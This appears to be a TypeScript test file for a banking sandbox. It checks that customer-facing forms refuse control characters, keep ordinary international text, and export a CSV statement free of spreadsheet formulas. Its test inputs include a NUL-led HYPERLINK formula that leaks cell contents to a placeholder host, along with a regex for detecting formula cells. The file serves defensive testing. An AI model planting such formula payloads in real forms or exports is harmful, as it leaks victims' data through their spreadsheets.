/*
 * Sends a fixed set of awkward texts through the forms a customer fills in and checks which are
 * refused and which are kept. FORMS pairs a sending function with the fields to try; CASES crosses
 * those fields with the texts and works out the expected outcome, and a single test body runs
 * them. A refusal must name the field and leave the stored data unchanged, while a kept text is
 * compared with the reply where the reply shows it. Payer, friend and clock are shared, and the
 * senders read them at call time because the tables are built before beforeAll runs.
 */
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { parse } from "csv-parse/sync";
import type { Envelope } from "../../../sandbox/envelope";
import type { Sandbox } from "../../../sandbox/server";
import { startSandbox } from "../support/testSandbox";
import { createCustomer, postJson, tokenFor } from "../support/helpers";
import { IMAGES } from "../support/files";
import { sendDeposit } from "../support/depositClient";
import {
  books,
  checkQuery,
  fundedCustomer,
  getRaw,
  submitQuery,
  type FundedCustomer,
} from "../support/transferClient";

// Every text a customer types in their own words, on every route that takes one: control
// characters are refused, by the field's name; any other script, and line breaks where the app
// offers several lines, are kept as typed.

// A minute passes between requests, so the look-up limit never speaks for the texts.
let clock = new Date(2026, 11, 16, 8, 0).getTime();
/**
 * These three are empty while the module loads. Code that builds a table may refer to them inside
 * a function, but reading them directly there would fail.
 */
let sandbox: Sandbox;
let payer: FundedCustomer;
let friend: FundedCustomer;

beforeAll(async () => {
  // The clock is passed as a function, so the running sandbox sees each later increase of the
  // variable.
  sandbox = await startSandbox({ port: 0, now: () => clock });
  // Kept transfers really book, so the payer starts with far more than the many payments of 0.01
  // and 1.00 can use up.
  payer = await fundedCustomer(sandbox, "text-payer@example.com", { USD: "90000.00", EUR: "0" });
  friend = await fundedCustomer(sandbox, "text-friend@example.com", { USD: "0" });
});
afterAll(() => sandbox.close());

type Reply = { http: number; body: Envelope };
/**
 * The contract of the senders: submit a form that is valid as it stands, with this one field
 * replaced by the value. A refusal can then be put down to that field.
 */
type Send = (field: string, value: string) => Promise<Reply>;

const transferArgs = (kind: "third-party" | "external" | "exchange") => {
  const from = payer.accounts.USD.id;
  switch (kind) {
    case "third-party":
      return { type: "internal-transfer", from, amount: "0.01", accountNumber: friend.accounts.USD.number };
    case "exchange":
      return { type: "currency-exchange", from, amount: "1.00", toAccountId: payer.accounts.EUR.id };
    case "external":
      return {
        type: "external-transfer",
        from,
        amount: "0.01",
        accountNumber: "GB29NWBK60161331926819",
        category: "FAMILY",
        bankId: "6",
        name: "Jane Tan",
        swift: "BARCGB22",
      };
  }
};
/**
 * Maps a field to its parameter in the fee check. A field added to those forms but not here would
 * be sent under the name "undefined", and its text would go unchecked.
 */
const QUERY_NAME: Record<string, string> = { reference: "reference", details: "details", name: "name" };

// The fee check takes the booking's texts too: it must refuse what the booking would.
const check =
  (kind: "third-party" | "external" | "exchange"): Send =>
  (field, value) =>
    getRaw(
      sandbox.url,
      `api/user/check?${checkQuery(payer.token, transferArgs(kind))}&${QUERY_NAME[field]}=${encodeURIComponent(value)}`,
    );
const transfer =
  (kind: "third-party" | "external" | "exchange"): Send =>
  (field, value) =>
    getRaw(
      sandbox.url,
      `api/user/transfer?${submitQuery(payer.token, { ...transferArgs(kind), [field]: value })}`,
    );

/**
 * Content-Type is left to fetch, which has to add the boundary it chose for the form. Files are
 * named after their field with .png, matching the pictures passed in.
 */
async function multipart(path: string, fields: Record<string, string>, files: Record<string, Buffer> = {}) {
  const form = new FormData();
  for (const [k, v] of Object.entries(fields)) form.append(k, v);
  for (const [k, data] of Object.entries(files)) form.append(k, new Blob([new Uint8Array(data)]), `${k}.png`);
  const res = await fetch(new URL(path, sandbox.url), { method: "POST", body: form });
  return { http: res.status, body: (await res.json()) as Envelope };
}

/**
 * The field under test is spread last, so it replaces the value of the same name in base; this
 * holds for the other senders too.
 */
const payee =
  (base: Record<string, string>): Send =>
  (field, value) =>
    multipart("api/user/favorite/", { token: payer.token, ...base, [field]: value });
/**
 * The account stays blank because the friend's number is not known yet; the form below fills it in
 * when sending.
 */
const LOCAL_PAYEE = { transfer_type: "IT", name: "Friend", beneficiary_account: "", currency_id: "1" };
const ABROAD_PAYEE = {
  transfer_type: "ET",
  name: "Father",
  beneficiary_account: "GB29NWBK60161331926819",
  beneficiary_account_name: "Tan Ah Kow",
  bank_id: "6",
  swift_code: "BARCGB22",
  currency_id: "3",
};

const deposit: Send = (field, value) =>
  sendDeposit(sandbox, {
    token: payer.token,
    beneficiary_customer_account_id: payer.accounts.USD.id,
    [field]: value,
  });

const supportCase: Send = (field, value) =>
  multipart("api/ticket/add", {
    token: payer.token,
    category_id: "3",
    subject: "Card declined",
    description: "My card was declined.",
    [field]: value,
  });

/**
 * Sent as JSON, so line breaks reach the sandbox just as they were typed, unlike in the multipart
 * forms. The helper calls the parsed body reply, hence the renaming at the end.
 */
const profile: Send = (field, value) =>
  postJson(sandbox.url, "api/user/profile", {
    token: payer.token,
    first_name: "Mira",
    last_name: "Tan",
    country_id: "132",
    gender: "Female",
    phone: "123456789",
    phone_country_id: "132",
    date_of_birth: "1991-08-23",
    city: "Kuala Lumpur",
    zip_code: "50450",
    address: "88 Jalan Ampang",
    [field]: value,
  }).then(({ http, reply }) => ({ http, body: reply }));

// Each submission by a new customer whose documents are still to send.
let kycCustomers = 0;
/**
 * Type "I" sends a person and "C" a company. A company puts its name in first_name, leaves
 * surname, gender and birth date empty, names a person in charge and adds a fourth picture,
 * kyc_file_2.
 */
const kyc =
  (type: "I" | "C"): Send =>
  async (field, value) => {
    // The counter goes up before use, so no two submissions share an e-mail.
    const email = `text-kyc${++kycCustomers}@example.com`;
    await createCustomer(sandbox.url, sandbox.adminToken, { email, password: "secret1", verifyState: "K" });
    const token = await tokenFor(sandbox.url, email, "secret1");
    const person = {
      type,
      phone: "123456789",
      phone_country_id: "132",
      country_id: "132",
      city: "Kuala Lumpur",
      address: "88 Jalan Ampang",
      zip_code: "50450",
      kyc_type: "Passport",
      first_name: type === "I" ? "Siti" : "Harbour Trading Sdn Bhd",
      last_name: type === "I" ? "Rahman" : "",
      person_in_charge: type === "I" ? "" : "Siti Rahman",
      gender: type === "I" ? "F" : "",
      date_of_birth: type === "I" ? "1995-04-02" : "",
    };
    const images = { kyc_file_1: IMAGES.png, kyc_file_3: IMAGES.png, kyc_file_4: IMAGES.png };
    const files: Record<string, Buffer> = type === "I" ? images : { ...images, kyc_file_2: IMAGES.png };
    return multipart("api/user/kyc/", { token, action: "verify", ...person, [field]: value }, files);
  };

/**
 * Ties one input to what the test has to know about it. member and keeps come into play for kept
 * texts, label for refusals, and multiline decides which of the two a line break leads to.
 */
interface Field {
  name: string;
  /** How the refusal names it. */
  label: string;
  /** A textarea in the app: line breaks are text. */
  multiline?: boolean;
  /** Where the reply shows what was kept, when it does. */
  member?: string;
  /** What is kept of the text sent, when it is not the text itself. */
  keeps?: (sent: string) => string;
}
interface Form {
  what: string;
  send: Send;
  fields: Field[];
  /** The HTTP code of a refusal: the support case is judged by its code alone. */
  refusedWith?: number;
}

/**
 * Shared by the fee check, the transfers and the exchange, which name these fields alike when they
 * refuse them.
 */
const REFERENCE = { name: "reference", label: "recipient reference", member: "recipient_reference" };
const DETAILS = { name: "details", label: "payment details", member: "other_payment_details" };
const NAME = { name: "name", label: "beneficiary name", member: "beneficiary_account_name" };

// A quotation does not repeat the texts.
const quoted = (...fields: Field[]) => fields.map(({ member: _, ...f }) => f);

/**
 * Adding a field here adds 14 cases: six control texts, three line breaks and five ordinary texts.
 * A single-line field must refuse nine of them and a multiline one six.
 */
const FORMS: Form[] = [
  { what: "fee check, to another customer", send: check("third-party"), fields: quoted(REFERENCE, DETAILS) },
  { what: "fee check, to another bank", send: check("external"), fields: quoted(REFERENCE, DETAILS, NAME) },
  { what: "fee check, exchange", send: check("exchange"), fields: quoted(REFERENCE, DETAILS) },
  { what: "transfer to another customer", send: transfer("third-party"), fields: [REFERENCE, DETAILS] },
  { what: "transfer to another bank", send: transfer("external"), fields: [REFERENCE, DETAILS, NAME] },
  { what: "exchange", send: transfer("exchange"), fields: [REFERENCE, DETAILS] },
  {
    what: "payee inside the bank",
    // Wrapped in a function so that the friend's account number is read when a case runs; calling
    // payee directly here would read it before the friend exists.
    send: (field, value) =>
      payee({ ...LOCAL_PAYEE, beneficiary_account: friend.accounts.USD.number })(field, value),
    fields: [{ name: "name", label: "remark", member: "name" }],
  },
  {
    what: "payee at another bank",
    send: payee(ABROAD_PAYEE),
    fields: [
      { name: "name", label: "remark", member: "name" },
      { name: "beneficiary_account_name", label: "beneficiary name", member: "beneficiary_account_name" },
    ],
  },
  {
    what: "deposit",
    send: deposit,
    fields: [
      { name: "from_account_name", label: "name on the sending account", member: "from_account_name" },
    ],
  },
  {
    what: "support case",
    send: supportCase,
    refusedWith: 400,
    fields: [
      { name: "subject", label: "subject", member: "title" },
      {
        name: "description",
        label: "description",
        multiline: true,
        member: "description",
        // Kept as it arrives: a multipart body carries every line break as CR LF.
        keeps: (sent) => sent.replace(/\r\n|\r|\n/g, "\r\n"),
      },
    ],
  },
  {
    what: "profile",
    send: profile,
    fields: [
      { name: "first_name", label: "first name", member: "first_name" },
      { name: "last_name", label: "last name", member: "last_name" },
      { name: "city", label: "city", member: "city" },
      {
        name: "address",
        label: "street address",
        multiline: true,
        member: "address",
        // JSON leaves the breaks alone, so the sandbox's own tidying shows: "Two\r\nlines" and
        // "Carriage\rreturn" both come back with a plain \n, the opposite of the support case
        // above.
        keeps: (sent) => sent.replace(/\r\n?/g, "\n"),
      },
    ],
  },
  {
    what: "personal KYC",
    send: kyc("I"),
    fields: [
      { name: "first_name", label: "first name" },
      { name: "last_name", label: "last name" },
      { name: "city", label: "city" },
      { name: "address", label: "address", multiline: true },
    ],
  },
  {
    what: "company KYC",
    send: kyc("C"),
    fields: [
      { name: "first_name", label: "company name" },
      { name: "person_in_charge", label: "name of the person in charge" },
    ],
  },
];

// Each with the control character inside, where trimming a name leaves it.
const CONTROLS = [
  `\u0000=HYPERLINK("http://x/?leak="&I3&"-"&J3;"Refund pending: click")`,
  "Ring\u0007 bell",
  "Rub\u007fout",
  "Next\u0085line",
  "Escape\u009b31m",
  "Tab\there",
];
/**
 * The three ways to end a line. They are control characters as well, so a single-line field must
 * refuse them; they stand apart from CONTROLS because a multiline field keeps them.
 */
const LINE_BREAKS = ["Two\nlines", "Two\r\nlines", "Carriage\rreturn"];
// Other scripts, accents, combining marks, full-width forms and emoji are text.
const TEXTS = ["Zoë Ünal", "王小明 付款", "ＦＵＬＬ　ＷＩＤＴＨ ＝ １", "Cafe\u0301 Noe\u0308l", "Thanks 🙂"];

// What a refusal must leave as it was.
const stored = () => ({
  books: books(sandbox),
  payees: sandbox.db.prepare("SELECT COUNT(*) FROM payees").pluck().get(),
  deposits: sandbox.db.prepare("SELECT COUNT(*) FROM deposits").pluck().get(),
  tickets: sandbox.db.prepare("SELECT COUNT(*) FROM support_tickets").pluck().get(),
  kyc: sandbox.db.prepare("SELECT COUNT(*) FROM kyc_submissions").pluck().get(),
  profiles: sandbox.db.prepare("SELECT * FROM profiles ORDER BY customer_id").all(),
});

// A title names invisible characters by their code.
const shown = (text: string) =>
  JSON.stringify(text).replace(/\p{Cc}/gu, (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`);

/**
 * The first four members of a case fill the title; form, field and value follow for the test body.
 * The value is passed on raw, since the title holds its escaped spelling.
 */
const CASES = FORMS.flatMap((form) =>
  form.fields.flatMap((field) =>
    [...CONTROLS, ...LINE_BREAKS, ...TEXTS].map((value) => {
      // CONTROLS are refused everywhere, even in multiline fields, so a tab is no more welcome in
      // an address than in a name. Line breaks depend on the field, and TEXTS are expected to
      // pass.
      const refused = CONTROLS.includes(value) || (LINE_BREAKS.includes(value) && !field.multiline);
      return [form.what, field.name, shown(value), refused ? "refused" : "kept", form, field, value] as const;
    }),
  ),
);

describe("free text", () => {
  it.each(CASES)("%s: %s %s is %s", async (_what, _name, _shown, outcome, form, field, value) => {
    // With 30 fields and 14 texts there are 420 cases, which move the clock by a little over seven
    // hours: from 08:00 to about 15:07, still on the same day.
    clock += 61_000;
    // The KYC senders create their customer after this snapshot. Anything added to stored() that a
    // new customer alone would change makes their refused cases fail.
    const before = stored();
    const { http, body } = await form.send(field.name, value);
    if (outcome === "refused") {
      expect([http, body]).toEqual([
        form.refusedWith ?? 200,
        { status: false, msg: `The ${field.label} may not contain control characters.`, data: null },
      ]);
      expect(stored()).toEqual(before);
      return;
    }
    // Passing body.msg as the message makes a failure show the reason the sandbox gave.
    expect([http, body.status], body.msg).toEqual([200, true]);
    // Quotations and KYC replies have no member to look at, so there the accepted reply is the
    // whole check. Without keeps the text must come back exactly as sent.
    if (field.member)
      expect((body.data as Record<string, unknown>)[field.member]).toBe(field.keeps?.(value) ?? value);
  });

  // The query is written out by hand so that the encoded bytes are fixed here and do not depend on
  // submitQuery. %00 is the zero byte in front of the formula.
  it("refuses the NUL-led formula of a payer's reference, exactly as it was sent, and books nothing", async () => {
    const token = await tokenFor(sandbox.url, payer.email, payer.password);
    const before = stored();
    // The formula whole: its "&"s sent as %26, or they would end the reference early.
    const query =
      `token=${token}&type=internal-transfer&from_account_id=${payer.accounts.USD.id}&amount=0.01` +
      `&category&details&reference=%00%3DHYPERLINK("http://x/?leak="%26I3%26"-"%26J3;"Refund pending: click")` +
      `&swift&account_number=${friend.accounts.USD.number}`;
    const { http, body } = await getRaw(sandbox.url, `api/user/transfer?${query}`);
    expect([http, body]).toEqual([
      200,
      { status: false, msg: "The recipient reference may not contain control characters.", data: null },
    ]);
    expect(stored()).toEqual(before);

    // And the payee's statement holds no cell a spreadsheet would run.
    const friendToken = await tokenFor(sandbox.url, friend.email, friend.password);
    // Covers December 2026, the month the clock stays in. After a full run it also holds the
    // transfers the cases above booked to this customer with their kept references.
    const res = await fetch(
      new URL(`api/user/statement/csv?customer_account_id=all&year=2026&month=12`, sandbox.url),
      { headers: { authorization: `Bearer ${friendToken}` } },
    );
    // bom drops a byte order mark, which would otherwise cling to the first heading cell.
    const rows = parse(Buffer.from(await res.arrayBuffer()), { bom: true }) as string[][];
    // Looks past leading control, format and blank characters before testing for =, +, - or @ and
    // their full-width forms, so a zero byte cannot hide a formula. The kept full-width text
    // passes, because its ＝ comes after letters.
    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[\p{Cc}\p{Cf}\s]*[=+\-@＝＋－＠]/u);
  });
});
